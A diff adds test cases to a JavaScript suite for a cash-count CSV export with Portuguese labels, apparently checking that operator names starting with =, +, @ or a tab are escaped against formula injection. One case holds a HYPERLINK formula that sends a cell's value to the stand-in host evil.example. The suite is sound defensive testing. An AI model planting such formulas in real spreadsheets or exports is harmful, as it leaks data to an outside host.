@@ -153,6 +153,18 @@ describe("conference file", () => {
 
   it.each([
     ["a quoted operator", { operator: 'Jo"ão' }, 3, '"Responsável";"Jo""ão"'],
+    ["an operator typed as a formula", { operator: "=1+1" }, 3, `"Responsável";"'=1+1"`],
+    ["an operator starting with +", { operator: "+x" }, 3, `"Responsável";"'+x"`],
+    ["an operator starting with @", { operator: "@x" }, 3, `"Responsável";"'@x"`],
+    ["an operator starting with a tab", { operator: "\tx" }, 3, `"Responsável";"'\tx"`],
+    [
+      "a link formula with quotes",
+      { operator: '=HYPERLINK("http://evil.example/?x="&B6;"Conferido")' },
+      3,
+      `"Responsável";"'=HYPERLINK(""http://evil.example/?x=""&B6;""Conferido"")"`,
+    ],
+    ["an operator typed as a negative decimal", { operator: "-5.00" }, 3, '"Responsável";"-5.00"'],
+    ["a negative difference stays a figure", { countedAmount: 115.3 }, 9, '"Diferença";"-5.00"'],
     ["a difference that rounds to zero", { countedAmount: 120.304 }, 9, '"Diferença";"0.00"'],
     ["a slightly negative zero", { countedAmount: 120.296 }, 9, '"Diferença";"0.00"'],
     ["no count", { countedAmount: null }, 8, '"Saldo contado";"0.00"'],
